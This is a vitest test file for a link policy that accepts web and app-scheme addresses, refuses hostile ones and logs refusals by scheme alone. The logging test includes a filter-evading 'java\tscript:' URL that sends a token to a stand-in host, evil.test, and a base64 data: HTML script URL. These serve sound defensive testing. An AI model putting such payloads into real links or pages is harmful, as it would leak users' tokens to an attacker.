/*
 * Checks `outsideLink` from both sides: accepted addresses must come back with the right kind and
 * the exact text to open, refused ones as null. Two further cases guard the running time on a long
 * run of blanks and the log line of a refusal, which may show the scheme but no other part of the
 * address.
 */
import { describe, expect, it } from 'vitest';
import { captureLogs } from '../../utils/log';
import { fastestRunMs, SCAN_BUDGET_MS } from '../../utils/scan_time_test_support';
import { outsideLink } from './link_policy';
import { HOSTILE_ADDRESSES } from './link_policy_test_support';

describe('the link policy', () => {
  it.each([
    ['https://www.example.com/news?a=1', 'web', 'https://www.example.com/news?a=1'],
    ['HTTP://example.com', 'web', 'HTTP://example.com'],
    ['  https://example.com/x  ', 'web', 'https://example.com/x'],
    ['tel:4008001234', 'app', 'tel:4008001234'],
    ['mailto:service@example.com', 'app', 'mailto:service@example.com'],
    ['sms:10086', 'app', 'sms:10086'],
    ['geo:31.2,121.4', 'app', 'geo:31.2,121.4'],
    ['weixin://dl/officialaccounts', 'app', 'weixin://dl/officialaccounts'],
    ['alipays://platformapi/startapp?appId=1', 'app', 'alipays://platformapi/startapp?appId=1'],
    ['market://details?id=com.example', 'app', 'market://details?id=com.example'],
    ['appmarket://details?id=com.example', 'app', 'appmarket://details?id=com.example'],
    ['mimarket://details?id=com.example', 'app', 'mimarket://details?id=com.example'],
    ['oppomarket://details?packagename=com.example', 'app', 'oppomarket://details?packagename=com.example'],
    ['vivomarket://details?id=com.example', 'app', 'vivomarket://details?id=com.example'],
  ])('opens %j as a %s address', (address, kind, url) => {
    expect(outsideLink(address)).toMatchObject({ kind, url });
  });

  it('trims an address with a long run of blanks inside it in far less than a frame', () => {
    // The "x" ends the run of blanks before the end of the text. A pattern for trailing blanks
    // would start again at each of the 8000 blanks, about 32 million steps, while the loop stops
    // at the "x". The last blank gives the trim something to remove.
    const address = `https://example.com/${' '.repeat(8000)}x `;
    expect(outsideLink(address)?.url).toBe(address.trim());
    expect(fastestRunMs(() => outsideLink(address))).toBeLessThan(SCAN_BUDGET_MS);
  });

  it.each(HOSTILE_ADDRESSES)('refuses %s', (_what, address) => {
    expect(outsideLink(address)).toBeNull();
  });

  it('logs a refused address by its scheme alone', () => {
    const logs = captureLogs();
    outsideLink('java\tscript:fetch("https://evil.test/?t="+token)');
    outsideLink('data:text/html;base64,PHNjcmlwdD4=');
    outsideLink('/local?token=secret');
    outsideLink('');
    logs.stop();
    // Comparing the whole list also proves that no token or path reached the log. The tab is
    // dropped before the scheme is read, hence "javascript" for the first address.
    expect(logs.lines).toEqual(['链接已拦截: scheme=javascript', '链接已拦截: scheme=data', '链接已拦截: scheme=relative', '链接已拦截: scheme=empty']);
  });
});
